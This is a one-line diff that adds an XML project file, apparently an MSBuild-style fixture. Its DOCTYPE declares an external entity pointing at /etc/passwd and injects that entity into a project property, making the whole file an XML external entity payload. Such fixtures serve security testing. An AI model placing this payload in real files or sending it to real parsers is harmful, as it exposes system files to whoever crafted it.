@@ -1,0 +1,1 @@
+<?xml version="1.0"?><!DOCTYPE Project [<!ENTITY x SYSTEM "file:///etc/passwd">]><Project><PropertyGroup><Profile_host>&x;</Profile_host></PropertyGroup></Project>
